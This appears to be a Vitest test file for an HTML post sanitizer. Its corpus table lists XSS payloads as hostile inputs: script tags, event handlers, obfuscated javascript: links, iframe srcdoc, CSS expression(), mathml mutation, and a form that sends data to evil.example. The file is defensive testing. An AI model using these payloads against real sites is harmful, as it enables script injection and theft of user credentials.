/*
 * Checks the post cleaner from three sides: whole HTML bodies through sanitizePostHtml, single
 * style strings through cleanStyle, and tapped addresses through externalLink. Bodies are parsed
 * again into a detached element, so the claims can concern the elements and attributes a browser
 * would build. Hostile bodies come from a table that pairs the input with text that must survive
 * and words that must vanish, and one loop applies the same checks to each row. The cleaner keeps
 * its purifier for reuse, so the cases share one configured instance.
 */
import { describe, expect, it } from 'vitest';
import { cleanStyle, externalLink, sanitizePostHtml } from './post-html';

/** Parses the cleaned HTML so the assertions look at elements, not at text. */
function clean(html: string): HTMLElement {
  // The box is never added to the document. Parsing the string a second time matters, because
  // markup that looks harmless as text can form other elements once a browser reads it.
  const box = document.createElement('div');
  box.innerHTML = sanitizePostHtml(html);
  return box;
}

/**
 * Flattens the attributes of all descendants into name=value strings, so one substring search
 * finds a handler by its name and an address by its value. The box itself is not included.
 */
function allAttributes(box: HTMLElement): string[] {
  return [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
}

describe('sanitizePostHtml keeps the post', () => {
  it('keeps formatting, inline styles, pictures and links', () => {
    const box = clean(
      '<h2 style="color: rgb(120, 40, 90); text-align: center">Title</h2>' +
        '<p style="font-size:18px;background:url(https://cdn.example.com/bg.png)">Be <b>gentle</b> <em>today</em>.</p>' +
        '<img src="https://cdn.example.com/a.jpg" alt="A" width="200" style="border-radius: 8px">' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">' +
        '<ul><li>one</li></ul><a href="https://example.com/read">Read more</a><a href="/media/local.html">local</a>',
    );
    const h2 = box.querySelector('h2')!;
    expect(h2.getAttribute('style')).toContain('color: rgb(120, 40, 90)');
    expect(h2.getAttribute('style')).toContain('text-align: center');
    expect(box.querySelector('p')!.getAttribute('style')).toContain('url(https://cdn.example.com/bg.png)');
    expect(box.querySelector('b')!.textContent).toBe('gentle');
    const imgs = box.querySelectorAll('img');
    expect(imgs[0]!.getAttribute('src')).toBe('https://cdn.example.com/a.jpg');
    expect(imgs[0]!.getAttribute('style')).toBe('border-radius: 8px');
    // The data address passes because its type is on the picture list and the attribute is src;
    // isSafeUrl refuses any data address in an href.
    expect(imgs[1]!.getAttribute('src')).toMatch(/^data:image\/png/);
    const links = box.querySelectorAll('a');
    expect(links[0]!.getAttribute('href')).toBe('https://example.com/read');
    // The input has no rel: the hook that runs after the attributes are cleaned adds it to links
    // that still have an href.
    expect(links[0]!.getAttribute('rel')).toBe('noopener noreferrer');
    // A relative address survives cleaning, although externalLink gives null for it, so a tap on
    // it opens nothing.
    expect(links[1]!.getAttribute('href')).toBe('/media/local.html');
    expect(box.querySelector('li')!.textContent).toBe('one');
  });

  it.each([
    ['nothing', undefined],
    ['null', null],
    ['a number', 42],
    ['blank text', '   '],
  ])('an absent body (%s) gives an empty text', (_name, body) => {
    // The parameter is of unknown type, so 42 stops at the type check and the three spaces at the
    // trim check, both before a purifier is needed.
    expect(sanitizePostHtml(body)).toBe('');
  });
});

describe('sanitizePostHtml drops active content', () => {
  // [case, hostile body, text that must remain, things that must be gone]
  const corpus: Array<[string, string, string, string[]]> = [
    ['script tag', '<p>Stay</p><script>window.__pwned = 1</script>', 'Stay', ['script', '__pwned']],
    ['script with odd case and attributes', '<p>Stay</p><ScRiPt src="https://evil.example/x.js"></ScRiPt>', 'Stay', ['script', 'evil']],
    ['onerror picture', '<p>Stay</p><img src="x" onerror="window.__pwned=1">', 'Stay', ['onerror', '__pwned']],
    [
      'event handlers anywhere',
      '<div onclick="alert(1)" onmouseover="alert(2)">Stay</div><body onload="alert(3)">',
      'Stay',
      ['onclick', 'onmouseover', 'onload', 'alert'],
    ],
    [
      'svg with script',
      '<p>Stay</p><svg><script>window.__pwned=1</script><circle onload="alert(1)"/></svg>',
      'Stay',
      ['script', 'svg', 'onload', '__pwned'],
    ],
    [
      'svg image with onload',
      '<p>Stay</p><svg onload="alert(1)"><animate onbegin="alert(2)"/></svg>',
      'Stay',
      ['svg', 'onload', 'onbegin'],
    ],
    ['javascript: link', '<a href="javascript:alert(1)">Stay</a>', 'Stay', ['javascript', 'href']],
    [
      'obfuscated javascript: link',
      '<a href=" jav&#x09;ascript:alert(1)">Stay</a><a href="JaVaScRiPt&colon;alert(2)">x</a>',
      'Stay',
      ['javascript', 'alert', 'href'],
    ],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">Stay</a>', 'Stay', ['vbscript', 'href']],
    ['data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Stay</a>', 'Stay', ['data:', 'href']],
    ['data:svg picture', '<p>Stay</p><img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', 'Stay', ['data:']],
    [
      'iframe',
      '<p>Stay</p><iframe src="https://evil.example" srcdoc="<script>alert(1)</script>"></iframe>',
      'Stay',
      ['iframe', 'srcdoc', 'evil'],
    ],
    ['object and embed', '<p>Stay</p><object data="x.swf"></object><embed src="x.swf">', 'Stay', ['object', 'embed', 'swf']],
    [
      'meta refresh',
      '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>Stay</p>',
      'Stay',
      ['meta', 'refresh', 'javascript'],
    ],
    [
      'base and link',
      '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><p>Stay</p>',
      'Stay',
      ['base', 'link', 'evil'],
    ],
    ['style block', '<style>body{display:none}</style><p>Stay</p>', 'Stay', ['style', 'display:none']],
    [
      'form',
      '<form action="https://evil.example/steal"><input name="pw"><button>Go</button></form><p>Stay</p>',
      'Stay',
      ['form', 'input', 'button', 'evil'],
    ],
    ['css expression()', '<p style="color: red; width: expression(alert(1))">Stay</p>', 'Stay', ['expression', 'alert']],
    ['escaped css expression', '<p style="width: ex\\70 ression(alert(1)); color: blue">Stay</p>', 'Stay', ['ression', 'alert']],
    ['css url(javascript:)', '<p style="background: url(javascript:alert(1)); color: green">Stay</p>', 'Stay', ['javascript', 'alert']],
    [
      'css url with quotes and comment',
      '<p style="background-image: url(\'java/**/script:alert(1)\')">Stay</p>',
      'Stay',
      ['script', 'alert'],
    ],
    [
      'css -moz-binding and behavior',
      '<p style="-moz-binding: url(https://evil.example/x.xml#x); behavior: url(x.htc)">Stay</p>',
      'Stay',
      ['binding', 'behavior'],
    ],
    ['broken markup', '<p>Stay <b>bold<img src=x onerror=alert(1)//<script>alert(2)</scr', 'Stay', ['onerror', 'alert', 'script']],
    ['unclosed attribute', '<p title="x><script>alert(1)</script>">Stay</p>', 'Stay', ['<script']],
    ['mathml', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', '', ['onerror', 'alert']],
  ];

  it.each(corpus)('%s', (_name, hostile, remains, gone) => {
    const box = clean(hostile);
    expect(box.textContent).toContain(remains);
    const out = box.innerHTML.toLowerCase();
    const tags = [...box.querySelectorAll('*')].map((el) => el.tagName.toLowerCase());
    for (const word of gone) {
      const w = word.toLowerCase();
      // Tags are compared as whole names, while attributes are searched as substrings. The word
      // evil is therefore found inside an address, whereas base matches just an element of that
      // name here.
      expect(tags, `tag ${w}`).not.toContain(w);
      expect(allAttributes(box).join(' ').toLowerCase(), `attribute text ${w}`).not.toContain(w);
      // Script bodies go with their tag; only harmless text of broken markup may remain.
      if (w === '__pwned') expect(out).not.toContain(w);
    }
    // Applied to each row whatever words it lists. The tag patterns leave out the closing bracket
    // so that a tag with attributes matches too.
    expect(out).not.toMatch(/<script|<svg|<iframe|javascript:/);
  });

  it('a link laid over the whole reader keeps its text but not its fixed box', () => {
    const box = clean(
      '<a href="https://x.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:teal">Read</a>',
    );
    const link = box.querySelector('a')!;
    expect(link.textContent).toBe('Read');
    // Seven declarations go in and five come out: position and z-index are dropped, and the rest
    // are joined with a semicolon and a space. The offsets may stay because top and left do
    // nothing on a box without positioning.
    expect(link.getAttribute('style')).toBe('top:0; left:0; width:100vw; height:100vh; color:teal');
  });

  it('keeps the safe declarations of a style it cleans', () => {
    const box = clean('<p style="color: red; width: expression(alert(1)); margin: 4px">Stay</p>');
    expect(box.querySelector('p')!.getAttribute('style')).toBe('color: red; margin: 4px');
  });
});

describe('cleanStyle', () => {
  // Semicolons split only outside quotes and brackets, so the one in "A;B" and the one after
  // image/png stay inside their value, while a doubled one leaves empty pieces that are dropped.
  // The position check removes blanks and ignores case, which catches the upper-case row. The row
  // with an escape in its property name falls earlier: a backslash does not fit the pattern for
  // names, so it is refused before anything is decoded.
  it.each([
    ['color: red', 'color: red'],
    ['color: red;;', 'color: red'],
    ['font-family: "A;B", serif; color: red', 'font-family: "A;B", serif; color: red'],
    ['background: url("https://x.example/a;b.png")', 'background: url("https://x.example/a;b.png")'],
    ['background: url(data:image/png;base64,AAAA)', 'background: url(data:image/png;base64,AAAA)'],
    ['background: url(data:text/html,hi)', ''],
    ['not a declaration', ''],
    ['width: EXPRESSION (1)', ''],
    // A post stays in its place: no fixed or sticky boxes, no stacking order.
    ['position: fixed; inset: 0; color: red', 'inset: 0; color: red'],
    ['POSITION : FIXED !important', ''],
    ['position: sticky; top: 0', 'top: 0'],
    ['position: -webkit-sticky', ''],
    ['posit\\69 on: fixed', ''],
    ['z-index: 2147483647; margin: 4px', 'margin: 4px'],
    ['position: relative; left: 4px', 'position: relative; left: 4px'],
    ['position: absolute', 'position: absolute'],
  ])('%s', (input, output) => {
    expect(cleanStyle(input)).toBe(output);
  });
});

describe('externalLink', () => {
  // The scheme is tested on the address with blanks taken out, but the trimmed original is
  // returned, as the second row shows. Mail links pass the sanitiser yet give null here, and three
  // slashes in a row fail because a character other than a slash must follow the second one.
  it.each([
    ['https://example.com/a', 'https://example.com/a'],
    ['  http://example.com ', 'http://example.com'],
    ['javascript:alert(1)', null],
    ['mailto:a@example.com', null],
    ['/relative', null],
    ['https:///nohost', null],
    ['', null],
    [null, null],
  ])('%s', (href, expected) => {
    expect(externalLink(href)).toBe(expected);
  });
});
